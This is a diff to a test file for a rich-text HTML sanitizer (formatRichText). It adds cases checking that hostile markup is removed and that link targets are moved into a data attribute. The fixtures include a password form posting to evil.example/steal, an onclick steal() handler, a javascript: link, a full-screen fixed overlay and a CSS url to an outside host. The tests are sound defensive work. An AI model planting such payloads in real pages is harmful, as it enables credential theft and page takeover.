@@ -36,8 +36,49 @@ describe('formatRichText', () => {
     ['an onclick attribute', '<a href="/x" onclick="steal()">看</a>', /onclick|steal/i],
     ['a javascript: address', '<a href="javascript:alert(1)">看</a>', /javascript/i],
     ['an iframe', '<iframe src="https://evil.example"></iframe>', /iframe/i],
+    ['a style sheet', '<style>body{display:none}</style><p>规则</p>', /style|display/i],
+    [
+      'a form with a password field',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
+      /form|input|password|button|evil/i,
+    ],
+    [
+      'a select and a text area',
+      '<select><option>1</option></select><textarea>x</textarea>',
+      /select|option|textarea/i,
+    ],
+    [
+      'a fixed layer over the page',
+      '<div style="position:fixed;inset:0;z-index:99999">x</div>',
+      /position|inset|z-index/i,
+    ],
+    ['offsets and layers', '<p style="top:0;left:-9px;Z-Index: 3;color:red">x</p>', /top|left|z-index/i],
+    [
+      'outside pictures in styles',
+      '<p style="background:url(https://evil.example/t.png);color:red">x</p>',
+      /url|evil/i,
+    ],
   ])('removes %s', (_name, html, banned) => {
     expect(formatRichText(html)).not.toMatch(banned)
+  })
+
+  it('keeps the harmless part of a style', () => {
+    expect(formatRichText('<p style="position:absolute;color:red;font-size:14px">文字</p>')).toBe(
+      '<p style="color:red;font-size:14px;">文字</p>',
+    )
+  })
+
+  it.each([
+    ['a web address', 'https://shop.example/a', 'https://shop.example/a'],
+    ['a page path, trimmed', ' /pagesA/user/userbox ', '/pagesA/user/userbox'],
+    ['a javascript: address', 'javascript:alert(1)', null],
+  ])('keeps %s of a link out of its href, for the link opener', (_name, href, kept) => {
+    const box = document.createElement('div')
+    box.innerHTML = formatRichText(`<a href="${href}" target="_top">看</a>`)
+    const link = box.querySelector('a')!
+    expect(link.hasAttribute('href')).toBe(false)
+    expect(link.hasAttribute('target')).toBe(false)
+    expect(link.getAttribute('data-link')).toBe(kept)
   })
 
   it('keeps ordinary article markup', () => {
